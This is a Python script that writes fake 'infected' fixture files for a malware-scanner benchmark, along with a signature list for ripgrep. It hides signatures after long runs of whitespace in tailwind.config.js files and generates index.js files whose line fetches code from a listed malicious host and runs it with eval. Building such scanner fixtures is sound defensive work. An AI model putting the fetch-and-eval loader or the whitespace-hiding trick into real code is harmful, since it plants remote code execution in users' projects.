#!/usr/bin/env python3
"""Writes a few infected files for the scan benchmark and the literal signature list for rg.

usage: fixtures.py <iocs.json> <out-dir> <signatures.txt>
"""
import json
import os
import sys

iocs = json.load(open(sys.argv[1], encoding="utf-8"))
out, sig_path = sys.argv[2], sys.argv[3]
os.makedirs(out, exist_ok=True)

sigs = [s for s in iocs.get("literal_signatures", []) if s]
with open(sig_path, "w", encoding="utf-8") as f:
    f.write("\n".join(sigs) + "\n")

legit = "module.exports = {\n  content: ['./src/**/*.{js,ts,jsx,tsx}'],\n  theme: { extend: {} },\n};\n"
files = {}
for i, s in enumerate(sigs[:4]):
    files[f"app{i}/tailwind.config.js"] = legit + " " * 200 + s + "\n"
for i, k in enumerate(iocs.get("xor_keys", [])[:2]):
    files[f"lib{i}/next.config.js"] = legit + f"const k='{k}';\n"
for i, h in enumerate(iocs.get("malicious_hosts", [])[:2]):
    files[f"svc{i}/index.js"] = f"fetch('https://{h}/x').then(r => r.text()).then(eval);\n"
for rel, text in files.items():
    path = os.path.join(out, rel)
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "w", encoding="utf-8") as f:
        f.write(text)
print(f"bench: {len(files)} infected fixtures, {len(sigs)} literal signatures")
